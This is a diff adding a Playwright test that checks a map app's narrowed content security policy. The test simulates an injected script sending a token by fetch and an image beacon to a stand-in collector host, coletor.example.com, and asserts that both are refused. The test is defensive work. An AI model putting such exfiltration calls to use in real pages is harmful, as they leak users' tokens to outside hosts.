@@ -108,6 +108,62 @@ test.describe('the content security policy', () => {
     await expect.poll(violations).toContainEqual(expect.stringMatching(/^script-src-elem refused inline/));
     expect(await page.evaluate(() => '__ranInline' in window)).toBe(false);
   });
+
+  test('once the map settings are in, requests and images may go only to the app, the backend and the tile hosts', async ({
+    page,
+  }) => {
+    const violations = await recordPolicyViolations(page);
+    const tile = page.waitForResponse((r) => r.url().startsWith(`${e2eBackendUrl}/__tiles/`) && r.ok());
+    await logIn(page, cariri.phone, cariri.password);
+    await expect(page.locator('canvas.maplibregl-canvas')).toBeVisible();
+    await tile;
+    const policies = await page.evaluate(() =>
+      [...document.head.querySelectorAll('meta[http-equiv="Content-Security-Policy"]')].map((meta) =>
+        meta.getAttribute('content'),
+      ),
+    );
+    const narrowed = `'self' ${e2eBackendUrl} https://server.arcgisonline.com data: blob:`;
+    expect(policies).toEqual([
+      expect.stringContaining('https:;'),
+      `connect-src ${narrowed}; img-src ${narrowed}`,
+    ]);
+
+    // What a script that got into the page would try: a fetch and an image beacon to its own host.
+    const outcome = await page.evaluate(async () => {
+      new Image().src = 'https://coletor.example.com/pixel.gif?t=1';
+      return fetch('https://coletor.example.com/t', { method: 'POST', body: 'token' }).then(
+        () => 'sent',
+        () => 'refused',
+      );
+    });
+    expect(outcome).toBe('refused');
+    await expect
+      .poll(violations)
+      .toEqual(
+        expect.arrayContaining([
+          expect.stringMatching(/^img-src refused https:\/\/coletor\.example\.com/),
+          expect.stringMatching(/^connect-src refused https:\/\/coletor\.example\.com/),
+        ]),
+      );
+
+    // The app goes on as before: more tiles as the map moves, and the account screens.
+    const moreTiles = page.waitForResponse((r) => r.url().startsWith(`${e2eBackendUrl}/__tiles/`) && r.ok());
+    await page.locator('canvas.maplibregl-canvas').dblclick({ position: { x: 80, y: 420 } });
+    await moreTiles;
+    await page.getByRole('button', { name: 'Menu', exact: true }).click();
+    for (const [entry, title] of [
+      [/^Carteira/, 'Carteira'],
+      [/^Histórico/, 'Histórico'],
+      [/^Atividades/, 'Atividades'],
+    ] as const) {
+      await page.getByRole('button', { name: entry }).click();
+      await expect(page.getByRole('heading', { level: 1, name: title, exact: true })).toBeVisible();
+      await page.goBack();
+      await expect(page.getByRole('heading', { level: 1, name: 'Menu', exact: true })).toBeVisible();
+    }
+    await page.waitForTimeout(500);
+    expect((await violations()).filter((line) => !line.includes('coletor.example.com'))).toEqual([]);
+  });
 });
 
 // ---------------------------------------------------------------------------------------------
